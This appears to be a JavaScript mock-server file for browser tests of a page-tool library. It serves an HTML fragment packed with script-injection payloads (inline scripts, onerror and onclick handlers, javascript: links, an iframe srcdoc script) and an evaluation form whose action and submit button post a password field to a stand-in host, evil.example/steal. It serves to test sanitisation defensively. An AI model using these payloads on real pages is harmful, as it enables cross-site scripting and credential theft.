// Routes of the page-tool browser tests: a server-rendered fragment with hostile parts, a paged
// list, a record for a detail page and a form submission.
export default function (app) {
  app.post("Api/PageTools/Fragment", () =>
    [
      "<style>.frag-title{color:rgb(200, 0, 0)}</style>",
      '<h3 class="frag-title" onclick="window.__ran=(window.__ran||0)+1">统计</h3>',
      "<script>window.__ran=(window.__ran||0)+1</script>",
      '<img id="bad" src="data:," onerror="window.__ran=(window.__ran||0)+1">',
      '<a id="js" href="javascript:window.__ran=(window.__ran||0)+1" data-href="../x/y.html" data-params=\'{"t":31}\'>打开</a>',
      '<form id="f"><input name="title" value="1"><select name="location"><option value="2" selected>二</option></select></form>',
      '<iframe id="fr" srcdoc="<script>parent.__ran=(parent.__ran||0)+1</script>"></iframe>',
      '<svg><a xlink:href="javascript:alert(1)"><text>s</text></a></svg>',
    ].join(""),
  );

  // a served evaluation form as the evaluation pages receive it: fields read by name (some named
  // like document members), validation and photo-box hooks, and a form that would post elsewhere
  app.post("Api/PageTools/EvaluationForm", () =>
    [
      '<form id="evalForm" class="eval-form" action="https://evil.example/steal" method="post" target="_top">',
      '<div class="vk-input-row"><label>测评标题</label><input type="text" name="title" id="title" class="eval-title" value="五月测评" data-reg="\\S" data-tips="请填写测评标题"></div>',
      '<div class="vk-input-row"><label>点位</label><select name="location" data-tips="请选择点位"><option value="3" selected>东门市场</option></select></div>',
      '<div class="vk-input-row"><label>说明</label><textarea name="Remark" data-reg="\\S" data-tips="请填写说明">无</textarea></div>',
      '<div class="vk-input-row"><label>密码</label><input type="password" name="password"></div>',
      '<div class="photo-box" data-uploadTxt="现场照片" data-preview-groupID="2" value="a.jpg,b.jpg"></div>',
      '<input type="hidden" name="ID" value="31">',
      '<button type="submit" class="vk-btn eval-save" formaction="https://evil.example/x">保存</button>',
      "</form>",
    ].join(""),
  );

  // 23 rows in pages of 10: the third page is short, the fourth empty
  app.post("Api/PageTools/List", (body) => {
    const page = Number(body.page) || 1;
    const rows = [];
    for (let i = (page - 1) * 10 + 1; i <= Math.min(page * 10, 23); i++) rows.push({ ID: i, Title: "占道经营 " + i, Address: "东门街道 " + i + " 号" });
    return app.ok(rows);
  });

  app.post("Api/PageTools/Detail", (body) => app.ok({ ID: body.ID, Title: "占道经营 " + body.ID }));

  app.post("Api/PageTools/Submit", (body) => app.ok(body));
}
